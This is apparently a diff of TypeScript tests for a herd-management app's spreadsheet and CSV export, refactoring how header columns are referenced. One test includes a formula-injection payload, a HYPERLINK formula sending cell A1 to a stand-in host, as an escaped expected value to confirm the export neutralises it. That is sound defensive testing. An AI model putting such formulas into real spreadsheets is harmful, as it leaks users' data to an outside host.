@@ -16,10 +16,10 @@ import { createTestDatabase, storeRowsAsIs } from './database_helper.testing';
 import { ExportImportService } from './export_import_service';
 import { FAILURE_TEXTS, SPREADSHEET_TEXTS } from './export_import_texts';
 import { REASON_TEXTS } from './failure';
-import { BOM, bookSpreadsheet, bookStatementCsv, herdStatementCsv, SPREADSHEET_HEADERS, textCell } from './spreadsheet';
+import { BOM, bookSpreadsheet, bookStatementCsv, herdStatementCsv, SPREADSHEET_COLUMNS, spreadsheetHeaders, textCell } from './spreadsheet';
 import { ScriptedScreen } from './screen_ui.testing';
 import { StatementService, type HerdStatement } from './statement';
-import { STATEMENT_HEADERS } from './statement_table';
+import { statementHeaders } from './statement_table';
 
 const DOWNLOAD = '/storage/emulated/0/Download';
 const AT_0907 = new Date(2025, 2, 5, 9, 7, 12);
@@ -115,7 +115,7 @@ describe('the whole-book spreadsheet', () => {
     expect(text.startsWith(`${BOM}Troupeau;Berger;Localisation;Espèce;Date;Type;Catégorie;Quantité;Effet;Notes\r\n`)).toBe(true);
     expect(text.replace(/\r\n/g, '')).not.toMatch(/[\r\n]/);
     expect(readBack(text)).toEqual([
-      [...SPREADSHEET_HEADERS],
+      spreadsheetHeaders(),
       ['T-1', 'Aïcha Ndiaye', 'Thiès, Sénégal', 'Caprins', '01/05/2024 08:30', 'Création', '', '40', '40', ''],
       ['T-1', 'Aïcha Ndiaye', 'Thiès, Sénégal', 'Caprins', '01/06/2024 06:00', 'Entrée', 'Naissance', '7', '7', ''],
       ['T-1', 'Aïcha Ndiaye', 'Thiès, Sénégal', 'Caprins', '02/07/2024 10:05', 'Sortie', 'Vente', '3', '-3', 'vendu au "souk"'],
@@ -138,7 +138,7 @@ describe('the whole-book spreadsheet', () => {
     }
     await service.exportSpreadsheet(screen);
     const sums = new Map<string, bigint>();
-    for (const row of readBack(written(PATH)).slice(1)) sums.set(row[0], (sums.get(row[0]) ?? 0n) + BigInt(row[SPREADSHEET_HEADERS.indexOf('Effet')]));
+    for (const row of readBack(written(PATH)).slice(1)) sums.set(row[0], (sums.get(row[0]) ?? 0n) + BigInt(row[SPREADSHEET_COLUMNS.indexOf('effect')]));
     const counts = new Map((await db.getTroupeaux()).map((t) => [t.numero, t.effectifActuel]));
     expect(sums).toEqual(counts);
   });
@@ -152,14 +152,14 @@ describe('the whole-book spreadsheet', () => {
     await service.exportSpreadsheet(screen);
     const rows = readBack(written(PATH)).slice(1);
     expect(rows[0].slice(0, 3)).toEqual(["'-12", "'@berger", "'+33 Oued"]);
-    expect(rows.slice(1).map((row) => row[SPREADSHEET_HEADERS.indexOf('Notes')])).toEqual([
+    expect(rows.slice(1).map((row) => row[SPREADSHEET_COLUMNS.indexOf('notes')])).toEqual([
       `'=HYPERLINK("http://x.example/?q="&A1;"cliquez")`,
       "'=1+1\nsur deux lignes",
       "'\tTab",
       "'\rRetour",
       'ok =1',
     ]);
-    expect(rows.slice(1).map((row) => row[SPREADSHEET_HEADERS.indexOf('Effet')])).toEqual(['-1', '-1', '-1', '-1', '-1']);
+    expect(rows.slice(1).map((row) => row[SPREADSHEET_COLUMNS.indexOf('effect')])).toEqual(['-1', '-1', '-1', '-1', '-1']);
   });
 
   it.each([
@@ -341,7 +341,7 @@ describe('a herd statement as CSV', () => {
       ['Espèce', 'Ovins'],
       ['Localisation', 'Thiès'],
       ['Période', 'Du 01/01/2025 au 31/01/2025'],
-      [...STATEMENT_HEADERS],
+      statementHeaders(),
       ['', 'Effectif au 01/01/2025', '', '10'],
       ['', 'Entrées', '', ''],
       ['Entrées', 'Naissance', '3', '4'],
